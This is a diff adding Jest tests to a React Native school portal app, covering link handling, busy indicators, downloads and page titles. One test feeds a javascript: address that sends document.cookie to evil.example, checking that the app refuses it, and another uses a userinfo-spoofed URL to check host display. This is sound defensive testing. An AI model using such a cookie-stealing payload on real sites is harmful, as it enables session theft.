@@ -1,5 +1,6 @@
 import { act, fireEvent, screen } from '@testing-library/react-native';
 import React from 'react';
+import { AppState, type AppStateStatus } from 'react-native';
 
 import { AuthController } from '@/controller/AuthController';
 import { currentStack, resetStack } from '@/nav/navigation';
@@ -18,7 +19,11 @@ import { drawnWebView, fakeWebView, resetWebViewFake } from '../../../jest/webVi
 
 jest.mock('@/platform/webview', () => require('../../../jest/webViewFake').webViewModule);
 jest.mock('@/platform/backKey', () => require('../../../jest/backKeyFake').backKeyModule);
-jest.mock('@/platform/launcher', () => ({ launchUrl: jest.fn(async () => true) }));
+// Another app takes its time to answer: a test that needs the answer gives it itself.
+jest.mock('@/platform/launcher', () => ({
+  launchUrl: jest.fn(() => new Promise(() => {})),
+  openApp: jest.fn(() => new Promise(() => {})),
+}));
 jest.mock('@/platform/permissions', () => ({ requestPermissions: jest.fn(async () => {}) }));
 jest.mock('@/platform/reachability', () => ({ testReachability: jest.fn() }));
 jest.mock('@/platform/appStore', () => ({
@@ -126,6 +131,24 @@ describe('navigation requests', () => {
     expect(requestPermissions).toHaveBeenCalledTimes(1);
   });
 
+  it('refuses a script address quietly: one console line without the address', () => {
+    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
+    renderPortal();
+    act(() => drawnWebView().onLoadProgress?.(100));
+    let answer: boolean | undefined;
+    act(() => {
+      answer = request('javascript:fetch("https://evil.example/?"+document.cookie)//a.pdf');
+    });
+    expect(answer).toBe(false);
+    expect(launchUrl).not.toHaveBeenCalled();
+    expect(fileviewer).not.toHaveBeenCalled();
+    expect(log.mock.calls).toEqual([['Link not opened: javascript: addresses are never opened']]);
+    // Nothing loads, so no busy indicator waits for it.
+    expect(busy()).toBe(false);
+    expect(requestPermissions).toHaveBeenCalledTimes(1);
+    log.mockRestore();
+  });
+
   it('launches in the mode the policy says', () => {
     renderPortal();
     act(() => void request('upi://pay?pa=school@bank'));
@@ -134,6 +157,40 @@ describe('navigation requests', () => {
       ['upi://pay?pa=school@bank', 'nonBrowser'],
       [`${base}files/minutes.docx`, 'external'],
     ]);
+  });
+
+  it.each<[string, string, boolean]>([
+    ['a payment app started', 'upi://pay?pa=school@bank', true],
+    ['no payment app installed', 'upi://pay?pa=school@bank', false],
+    ['an office file handed on', `${base}files/minutes.docx`, true],
+    ['a marked link no app took', `${base}notice?open=1`, false],
+  ])(
+    'the busy indicator stays until the launcher answers (%s), then goes',
+    async (_case, url, started) => {
+      let answer: (started: boolean) => void = () => {};
+      jest
+        .mocked(launchUrl)
+        .mockImplementationOnce(() => new Promise((resolve) => (answer = resolve)));
+      renderPortal();
+      act(() => drawnWebView().onLoadProgress?.(100));
+      act(() => void request(url));
+      expect(busy()).toBe(true);
+      await act(async () => answer(started));
+      expect(busy()).toBe(false);
+    },
+  );
+
+  it.each<[string, 'beforeOpen' | 'onFailure']>([
+    ['finished', 'beforeOpen'],
+    ['failed', 'onFailure'],
+  ])('a download that %s ends the busy indicator', (_case, ending) => {
+    renderPortal();
+    act(() => drawnWebView().onLoadProgress?.(100));
+    act(() => void request(`${base}files/fee.pdf`));
+    expect(busy()).toBe(true);
+    const downloads = fileviewer.mock.contexts[0] as FileDownloads;
+    act(() => downloads.ending[ending]?.());
+    expect(busy()).toBe(false);
   });
 
   it('starts a download under the name its own address gives, without waiting for it', () => {
@@ -146,6 +203,82 @@ describe('navigation requests', () => {
     expect(answer).toBe(false);
     expect(fileviewer).toHaveBeenCalledWith(`${base}files/fee.pdf?open=1`);
     expect((fileviewer.mock.contexts[0] as FileDownloads).fileName).toBe('fee.pdf');
+  });
+  it("shows the download's line with its Cancel under the page", () => {
+    fileviewer.mockImplementation(function (this: FileDownloads, address: string) {
+      this.notices.begin(this.fileName ?? '', address);
+      return new Promise(() => {});
+    });
+    renderPortal();
+    act(() => void request(`${base}files/fee.pdf`));
+    expect(screen.getByText('fee.pdf')).toBeTruthy();
+    fireEvent.press(screen.getByRole('button', { name: 'Cancel download of fee.pdf' }));
+    expect(screen.queryByTestId('download-notices')).toBeNull();
+  });
+});
+
+describe('back from another app', () => {
+  /** The app goes to the background or comes back, as Android reports it. */
+  const appStateTo = (state: AppStateStatus) =>
+    act(() => {
+      for (const [type, listener] of jest.mocked(AppState.addEventListener).mock.calls) {
+        if (type === 'change') listener(state);
+      }
+    });
+
+  it.each([
+    ['a payment app that never answers', 'upi://pay?pa=school@bank'],
+    ['an app for a marked link', `${base}notice?open=1`],
+  ])('after %s the busy indicator is gone and the page is as it was', (_case, url) => {
+    renderPortal();
+    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
+    act(() => drawnWebView().onLoadProgress?.(100));
+    act(() => void request(url));
+    appStateTo('background');
+    expect(busy()).toBe(true);
+    appStateTo('active');
+    expect(busy()).toBe(false);
+    expect(fakeWebView.mounts).toBe(1);
+    expect(drawnWebView().source.uri).toBe(`${settings.portalHomeAddress}P1001`);
+    expect(screen.getByTestId('page-title').props.children).toBe('Fees');
+  });
+
+  it('a return with no app started leaves a page load in progress showing', () => {
+    renderPortal();
+    act(() => void request(`${base}timetable?PageTitle=Timetable`));
+    appStateTo('background');
+    appStateTo('active');
+    expect(busy()).toBe(true);
+  });
+});
+
+describe('pages of other sites', () => {
+  it('show their host as the title of an inner page, never their PageTitle', () => {
+    renderPortal();
+    act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
+    const checks = jest.mocked(testReachability).mock.calls.length;
+    act(() =>
+      drawnWebView().onLoadStart?.(
+        'https://10.0.2.2:8080@secure.gateway.example/mw/user/mwdashboard?PageTitle=Fee+Payment',
+      ),
+    );
+    const title = screen.getByTestId('page-title');
+    expect(title.props.children).toBe('secure.gateway.example');
+    // Too long for the bar, a host is drawn smaller; it loses its start, never its end.
+    expect(title.props).toMatchObject({ adjustsFontSizeToFit: true, ellipsizeMode: 'head' });
+    expect(screen.queryByTestId('schoolLogo')).toBeNull();
+    expect(screen.queryByLabelText('Sign out')).toBeNull();
+    expect(screen.getByTestId('webview-back')).toBeTruthy();
+    // Nor do they start the reachability check.
+    expect(testReachability).toHaveBeenCalledTimes(checks);
+
+    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fee+Payment`));
+    expect(screen.getByTestId('page-title').props.children).toBe('Fee Payment');
+    // Every title shrinks to fit; the portal's own is cut, if at all, at its end.
+    expect(screen.getByTestId('page-title').props).toMatchObject({
+      adjustsFontSizeToFit: true,
+      ellipsizeMode: 'tail',
+    });
   });
 });
 
